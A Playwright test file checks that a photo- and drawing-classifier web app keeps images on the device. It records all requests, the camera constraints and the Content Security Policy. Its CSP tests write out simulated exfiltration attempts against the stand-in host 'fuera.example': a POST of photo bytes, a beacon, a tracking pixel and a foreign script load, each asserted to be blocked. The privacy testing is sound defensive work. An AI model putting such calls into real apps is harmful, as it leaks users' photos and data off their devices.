// Photos and drawings stay on the device: every request of the page, its classifier worker and its
// service worker is recorded along the road of a photo and of a drawing; the camera is asked for
// video only; and the built page's Content Security Policy refuses what would carry data away.
import path from 'node:path';
import type { BrowserContext, Page, Request } from '@playwright/test';
import { fotosAnimales, fotosComida, fotosTransporte } from '../src/vocabulary/fotosVisor';
import { modelosDisponibles } from './modelosSustitutos';
import { test, expect, trazarEnLienzo } from './harness';

interface Peticion {
  url: string;
  metodo: string;
  tipo: string;
  cuerpo: number | null;
  deTrabajadorServicio: boolean;
}

/** Records every request of the context: pages, their workers and the service worker. */
function grabarPeticiones(contexto: BrowserContext): Peticion[] {
  const grabadas: Peticion[] = [];
  contexto.on('request', (peticion: Request) => {
    grabadas.push({
      url: peticion.url(),
      metodo: peticion.method(),
      tipo: peticion.resourceType(),
      cuerpo: peticion.postDataBuffer()?.byteLength ?? null,
      deTrabajadorServicio: peticion.serviceWorker() !== null,
    });
  });
  return grabadas;
}

/** Records the constraints of every camera or microphone request the page makes. */
async function grabarPedidosDeMedios(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const pedidos: unknown[] = [];
    (window as unknown as { __pedidosMedios: unknown[] }).__pedidosMedios = pedidos;
    const medios = navigator.mediaDevices;
    if (!medios) return;
    const original = medios.getUserMedia.bind(medios);
    medios.getUserMedia = (restricciones?: MediaStreamConstraints) => {
      pedidos.push(JSON.parse(JSON.stringify(restricciones ?? null)));
      return original(restricciones);
    };
  });
}

/** What is wrong with a request, for a photo or drawing that must stay on the device; null if nothing. */
function falta(peticion: Peticion, origen: string): string | null {
  const url = new URL(peticion.url);
  if (url.protocol === 'blob:') {
    // Reading back an object URL of the app itself is local; another origin's is not ours.
    return new URL(url.pathname).origin === origen ? null : 'a blob of another origin';
  }
  if (url.protocol === 'data:') return null;
  if (url.origin !== origen) return `goes off the app's origin to ${url.origin}`;
  if (!['GET', 'HEAD'].includes(peticion.metodo)) return `${peticion.metodo} request`;
  if (peticion.cuerpo !== null) return `carries a body of ${peticion.cuerpo} bytes`;
  if (/blob:|data:|base64/i.test(decodeURIComponent(url.search + url.hash))) return 'carries a blob or data URL in its address';
  return null;
}

test.describe('the road of a photo and of a drawing', () => {
  test.use({ opcionesNavegador: { videoFalso: 'e2e/fixtures/camara/perro.mjpeg' }, conTrabajadorServicio: true });

  test('no request leaves the origin or carries a body, the camera is asked for video only', async ({ app, baseURL }) => {
    const { page } = app;
    const contexto = page.context();
    const origen = new URL(baseURL!).origin;
    const peticiones = grabarPeticiones(contexto);
    const sockets: string[] = [];
    page.on('websocket', (s) => sockets.push(s.url()));
    await grabarPedidosDeMedios(page);
    await modelosDisponibles(contexto);

    await app.abrirEnInicio();
    // The service worker's precache is part of the road: wait until it has fetched everything.
    await page.evaluate(async () => {
      await navigator.serviceWorker.ready;
    });

    // The photo: camera tab, capture, result page, back.
    let marca = app.lineas.length;
    await app.tocarPestana('Cámara');
    await expect(page.getByTestId('vista-camara')).toBeVisible();
    await expect.poll(() => app.desde(marca), { timeout: 30_000 }).toContain('Se cargo modelo 1');
    await page.getByRole('button', { name: 'Tomar foto' }).click();
    const resultado = page.getByRole('dialog');
    await expect(resultado.getByRole('img', { name: 'Foto' })).toHaveJSProperty('complete', true);
    const urlFoto = await resultado.getByRole('img', { name: 'Foto' }).getAttribute('src');
    await page.clock.runFor(2000);
    await page.getByRole('button', { name: 'Volver' }).click();
    await expect(resultado).toBeHidden();

    // The drawing: draw, classify, wait for its results.
    marca = app.lineas.length;
    await app.tocarPestana('Área de dibujo');
    await expect.poll(() => app.desde(marca), { timeout: 30_000 }).toContain('se cargo modelo  2');
    await trazarEnLienzo(page, [
      [60, 80],
      [120, 150],
      [200, 220],
      [300, 300],
    ]);
    await trazarEnLienzo(page, [
      [300, 60],
      [60, 360],
    ]);
    const marcaDibujo = app.lineas.length;
    await page.getByRole('button', { name: 'Reconocer dibujo' }).click();
    await expect.poll(() => app.desde(marcaDibujo).some((l) => l.startsWith('['))).toBe(true);
    await page.clock.runFor(2000);
    await app.tocarPestana('Ayuda');

    // The record saw the classifier worker (the only one that fetches the models) and the service
    // worker, so a request of theirs cannot slip by.
    expect(urlFoto).toMatch(/^blob:/);
    expect(peticiones.map((p) => new URL(p.url).pathname)).toEqual(
      expect.arrayContaining(['/assets/modelM.tflite', '/assets/modeloD.tflite']),
    );
    expect(peticiones.some((p) => p.deTrabajadorServicio)).toBe(true);

    const faltas = peticiones.flatMap((p) => {
      const motivo = falta(p, origen);
      return motivo === null ? [] : [`${p.metodo} ${p.url}: ${motivo}`];
    });
    expect(faltas).toEqual([]);
    expect(sockets).toEqual([]);
    // Every script the app ran is its own.
    const scripts = peticiones.filter((p) => p.tipo === 'script').map((p) => new URL(p.url).origin);
    expect(scripts.length).toBeGreaterThan(0);
    expect(new Set(scripts)).toEqual(new Set([origen]));
    const scriptsEnPagina = await page.evaluate(() => [...document.scripts].map((s) => s.src).filter((src) => src !== ''));
    for (const src of scriptsEnPagina) expect(new URL(src).origin).toBe(origen);

    // The camera was opened, with no microphone.
    const pedidos = await page.evaluate(() => (window as unknown as { __pedidosMedios: MediaStreamConstraints[] }).__pedidosMedios);
    expect(pedidos.length).toBeGreaterThan(0);
    for (const pedido of pedidos) {
      expect(pedido.video).toBeTruthy();
      expect(pedido.audio ?? false).toBe(false);
    }
  });
});

test.describe('the viewer', () => {
  test('fetches only the fixed photos from the photo host, with no body and nothing in the address', async ({ app, baseURL }) => {
    const { page } = app;
    const contexto = page.context();
    const origen = new URL(baseURL!).origin;
    const peticiones = grabarPeticiones(contexto);
    const fijas = new Set([...fotosTransporte(), ...fotosAnimales(), ...fotosComida()]);
    await contexto.route('https://cdn.pixabay.com/**', (r) =>
      r.fulfill({ contentType: 'image/jpeg', path: path.resolve('e2e/fixtures/visor/foto-1.jpg') }),
    );
    await app.abrirEnInicio();
    await app.tocarPestana('Visor');
    await expect(page.getByRole('article')).toHaveCount(3);
    await page.getByTestId('lista-visor').evaluate((l) => l.scrollTo(0, l.scrollHeight));
    await expect.poll(() => peticiones.filter((p) => new URL(p.url).origin !== origen).length).toBeGreaterThan(2);

    const fuera = peticiones.filter((p) => new URL(p.url).origin !== origen);
    for (const p of fuera) {
      expect(fijas.has(p.url), p.url).toBe(true);
      expect([p.metodo, p.cuerpo, p.tipo]).toEqual(['GET', null, 'image']);
    }
  });
});

// ---- The Content Security Policy of the built page ----

interface Violacion {
  directiva: string;
  bloqueada: string;
}

const fueraDelOrigen = 'https://fuera.example';

test.describe('Content Security Policy', () => {
  test('the built page carries the policy in a meta tag, before any script', async ({ app }) => {
    const html = await (await app.page.request.get('/')).text();
    expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="[^"]+"/);
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
    await app.abrir();
    const politica = await app.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const directivas = Object.fromEntries(
      politica!
        .split(';')
        .map((d) => d.trim().split(/\s+/))
        .map(([n, ...v]) => [n, v]),
    );
    expect(directivas['script-src']).not.toContain("'unsafe-inline'");
    expect(directivas['script-src']).not.toContain("'unsafe-eval'");
    expect(directivas['connect-src']).toEqual(["'self'"]);
  });

  // Each attempt would send data off the device or run someone else's code; each must be refused.
  const intentos: { caso: string; directiva: RegExp; hacer: (fuera: string) => void }[] = [
    {
      caso: 'a script from another origin',
      directiva: /^script-src/,
      hacer: (fuera) => {
        const s = document.createElement('script');
        s.src = `${fuera}/rastreo.js`;
        document.head.append(s);
      },
    },
    {
      caso: 'an inline script',
      directiva: /^script-src/,
      hacer: () => {
        const s = document.createElement('script');
        s.textContent = '(window).__ejecutado = true;';
        document.head.append(s);
      },
    },
    {
      caso: 'code from a string',
      directiva: /^script-src/,
      hacer: () => {
        // A string timer compiles its code in the page's own task, where the policy applies.
        (setTimeout as (codigo: string) => number)('window.__ejecutado = true');
      },
    },
    {
      caso: 'an inline event handler',
      directiva: /^script-src/,
      hacer: () => {
        const boton = document.createElement('button');
        boton.setAttribute('onclick', 'window.__ejecutado = true');
        document.body.append(boton);
        boton.click();
        boton.remove();
      },
    },
    {
      caso: 'a POST of a photo to another origin',
      directiva: /^connect-src/,
      hacer: (fuera) => {
        void fetch(`${fuera}/subir`, {
          method: 'POST',
          body: new Blob([new Uint8Array([0xff, 0xd8, 0xff])], { type: 'image/jpeg' }),
        }).catch(() => undefined);
      },
    },
    {
      caso: 'a beacon to another origin',
      directiva: /^connect-src/,
      hacer: (fuera) => {
        try {
          navigator.sendBeacon(`${fuera}/b`, 'dibujo');
        } catch {
          // refused
        }
      },
    },
    {
      caso: 'a tracking picture from another origin',
      directiva: /^img-src/,
      hacer: (fuera) => {
        const img = new Image();
        img.src = `${fuera}/pixel.gif?foto=1`;
      },
    },
  ];

  for (const { caso, directiva, hacer } of intentos) {
    test(`refuses ${caso}`, async ({ app }) => {
      const { page } = app;
      const llegadas: string[] = [];
      // Were anything let through, the other origin would answer and the script would run.
      await page.context().route(`${fueraDelOrigen}/**`, (r) => {
        llegadas.push(r.request().url());
        return r.fulfill({ contentType: 'text/javascript', body: 'window.__ejecutado = true;' });
      });
      await app.abrirEnInicio();
      await page.evaluate(() => {
        const vistas: Violacion[] = [];
        (window as unknown as { __violaciones: Violacion[] }).__violaciones = vistas;
        document.addEventListener('securitypolicyviolation', (e) =>
          vistas.push({ directiva: e.effectiveDirective, bloqueada: e.blockedURI }),
        );
      });
      await page.evaluate(hacer, fueraDelOrigen);
      await expect
        .poll(() => page.evaluate(() => (window as unknown as { __violaciones: Violacion[] }).__violaciones.length))
        .toBeGreaterThan(0);
      const violaciones = await page.evaluate(() => (window as unknown as { __violaciones: Violacion[] }).__violaciones);
      for (const v of violaciones) expect(v.directiva).toMatch(directiva);
      expect(await page.evaluate(() => (window as unknown as { __ejecutado?: boolean }).__ejecutado)).toBeUndefined();
      expect(llegadas).toEqual([]);
    });
  }

  test("lets the photo host's pictures in", async ({ app }) => {
    const { page } = app;
    await page
      .context()
      .route('https://cdn.pixabay.com/**', (r) =>
        r.fulfill({ contentType: 'image/jpeg', path: path.resolve('e2e/fixtures/visor/foto-2.jpg') }),
      );
    await app.abrirEnInicio();
    const ancho = await page.evaluate(
      () =>
        new Promise<number>((listo) => {
          const img = new Image();
          img.onload = () => listo(img.naturalWidth);
          img.onerror = () => listo(0);
          img.src = 'https://cdn.pixabay.com/photo/prueba.jpg';
        }),
    );
    expect(ancho).toBeGreaterThan(0);
  });
});
